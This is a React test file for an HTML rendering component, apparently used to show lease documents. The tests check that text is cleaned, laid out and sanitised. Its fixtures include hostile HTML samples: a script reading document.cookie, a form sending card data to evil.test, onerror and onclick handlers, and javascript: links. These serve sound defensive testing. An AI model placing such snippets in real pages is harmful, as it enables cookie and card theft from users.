import { fireEvent, render, screen } from '@testing-library/react';
import { beforeEach, describe, expect, it, vi } from 'vitest';

import { clearOpenedAddresses, openedAddresses } from '@/platform/linking/memory';

import { cleanHtml } from './cleanHtml';
import { HtmlContent } from './HtmlContent';

vi.mock('@/platform/linking', () => import('@/platform/linking/memory'));

beforeEach(clearOpenedAddresses);

const shownText = (html: string) =>
  render(<HtmlContent content={html} testID="html" />).container.textContent;

const HOSTILE_ADDENDUM = `
  <h2>Addendum</h2>
  <p>The tenant shall
  pay the rent on time.</p>
  <script>window.stolen = document.cookie</script>
  <form action="https://evil.test"><input name="card"><button>Submit</button></form>
  <iframe src="https://evil.test/frame"></iframe>
  <img src="x" onerror="window.stolen = 1">
  <img src="http://insecure.test/picture.png">
  <p onclick="steal()">Read <a href="javascript:alert(1)">the terms</a><a href="#top">Back to top</a>.</p>
  <table><tr><td>Rent</td><td>Deposit</td><td>Fees</td></tr></table>
  <style>p { display: none }</style>
`;

describe('a hostile addendum', () => {
  it('shows its words and none of its script, form, frame, pictures, handlers or links', () => {
    const { container } = render(<HtmlContent content={HOSTILE_ADDENDUM} />);
    expect(container.textContent).toBe(
      'AddendumThe tenant shall pay the rent on time.Read the terms .RentDepositFees',
    );
    expect(container.querySelectorAll('script, form, input, button, iframe, img, style, a')).toHaveLength(0);
    const attributes = [...container.querySelectorAll('*')].flatMap((element) => [...element.attributes]);
    expect(
      attributes.filter(({ name, value }) => name.startsWith('on') || value.includes('javascript:')),
    ).toEqual([]);
  });

  it('lays its table row out in three equal cells', () => {
    render(<HtmlContent content={HOSTILE_ADDENDUM} />);
    const cells = ['Rent', 'Deposit', 'Fees'].map((word) => screen.getByText(word).parentElement!);
    expect(cells.map((cell) => getComputedStyle(cell).flexGrow)).toEqual(['1', '1', '1']);
  });
});

describe('deeply nested HTML', () => {
  const nested = (open: string, close: string, levels: number) =>
    `${open.repeat(levels)}Deep words${close.repeat(levels)}`;

  it.each([
    ['2,000 bold texts', nested('<b>', '</b>', 2_000)],
    ['3,000 boxes', nested('<div>', '</div>', 3_000)],
    ['5,000 list items', nested('<ul><li>', '</li></ul>', 5_000)],
    ['10,000 links and paragraphs', nested('<p><a href="https://example.com">', '</a></p>', 10_000)],
    ['20,000 boxes never closed', nested('<div><i>', '', 10_000)],
  ])('shows its words in %s without failing', (_case, html) => {
    expect(shownText(html)).toContain('Deep words');
  });

  it('keeps the styles of the outer levels', () => {
    render(<HtmlContent content={nested('<b>', '</b>', 2_000)} />);
    expect(getComputedStyle(screen.getByText('Deep words')).fontWeight).toBe('700');
  });
});

describe('the clean-up', () => {
  it.each([
    ['shall\npay', 'shall pay'],
    ['shall\r\npay', 'shall pay'],
    ['shall\r\n\r\n   pay', 'shall pay'],
    ['shall  pay', 'shall pay'],
    ['shall\tpay', 'shall pay'],
    // A no-break space is meant to stay.
    ['$\u00a0950', '$\u00a0950'],
    ['', ''],
    [undefined, ''],
  ])('of %j is %j', (content, cleaned) => {
    expect(cleanHtml(content)).toBe(cleaned);
  });

  it.each([
    ['two paragraphs on their own lines', '<p>One</p>\n    <p>Two</p>', 'OneTwo'],
    ['words in bold and italics', '<p>a <b>bold</b> <i>word</i></p>', 'a bold word'],
    ['blanks at the edges of a box', '<div> Hello <b> world </b> </div>', 'Hello world'],
    ['a line break', '<p>Signed<br>Landlord</p>', 'Signed\nLandlord'],
    ['entities', '<p>Rent &amp; fees &lt;due&gt;</p>', 'Rent & fees <due>'],
  ])('lays out %s as a browser would', (_case, html, text) => {
    expect(shownText(html)).toBe(text);
  });
});

describe('elements', () => {
  it.each([
    ['form', '<form>Card <input value="4242"></form>'],
    ['select', '<select><option>One</option></select>'],
    ['button', '<button>Pay now</button>'],
    ['script', '<script>alert(1)</script>'],
    ['dialog', '<dialog open>Sign here</dialog>'],
    ['svg', '<svg><text>Drawn</text></svg>'],
    ['link within the page', '<a href="#section-2">Skip ahead</a>'],
  ])('a %s is not shown, nor anything inside it', (_case, html) => {
    expect(shownText(`<p>Kept${html}</p>`)).toBe('Kept');
  });

  it('shows the children of an element it does not know', () => {
    expect(shownText('<p><marquee>Still <custom-tag>here</custom-tag></marquee></p>')).toBe('Still here');
  });

  it('numbers an ordered list and marks an unordered one', () => {
    expect(shownText('<ol><li>Rent</li><li>Deposit</li></ol><ul><li>Keys</li></ul>')).toBe(
      '1.Rent2.Deposit•Keys',
    );
  });

  it('gives a cell whose CSS sets a width that width, and lets the others share the rest', () => {
    render(
      <HtmlContent content={'<table><tr><td style="width: 120px">Item</td><td>Amount</td></tr></table>'} />,
    );
    const fixed = getComputedStyle(screen.getByText('Item').parentElement!);
    expect([fixed.flexGrow, fixed.width]).toEqual(['0', '120px']);
    expect(getComputedStyle(screen.getByText('Amount').parentElement!).flexGrow).toBe('1');
  });

  it('hands a right alignment down to the text inside', () => {
    render(<HtmlContent content={'<div style="text-align: right"><span>Signed</span></div>'} />);
    expect(getComputedStyle(screen.getByText('Signed').parentElement!).textAlign).toBe('right');
  });
});

describe('links', () => {
  it('show the address of a link without text, between blanks, and open it through the device', () => {
    const shown = shownText('<p>See<a href="https://pemuhome.com/terms"></a>now</p>');
    expect(shown).toBe('See https://pemuhome.com/terms now');
    fireEvent.click(screen.getByRole('link'));
    expect(openedAddresses()).toEqual(['https://pemuhome.com/terms']);
  });

  it.each([
    ['after a blank of the text', '<p>Read <a href="/terms">the terms</a> first</p>', 'Read the terms first'],
    ['at the start and end of a box', '<p><a href="/terms">Terms</a></p>', 'Terms'],
  ])('run their blanks together with those of the text %s', (_case, html, shown) => {
    expect(shownText(html)).toBe(shown);
  });

  it.each([
    ['a script', '<a href="javascript:alert(1)"></a>'],
    ['a text whose link goes elsewhere', '<a href="https://evil.test">our terms</a>'],
    ['an e-mail address', '<a href="mailto:legal@pemuhome.com"></a>'],
  ])('leave %s as plain text', (_case, html) => {
    render(<HtmlContent content={`<p>${html}</p>`} />);
    expect(screen.queryByRole('link')).toBeNull();
  });
});

describe('the text hook', () => {
  it.each([
    [
      'replaces a text it answers',
      (text: string) => text.replace('tenant', 'renter'),
      'The renter pays & signs',
    ],
    ['leaves a text it does not answer', () => undefined, 'The tenant pays & signs'],
  ])('%s, seeing each text whole', (_case, alterData, shown) => {
    const { container } = render(
      <HtmlContent content="<p>The tenant pays &amp; signs</p>" alterData={alterData} />,
    );
    expect(container.textContent).toBe(shown);
  });
});
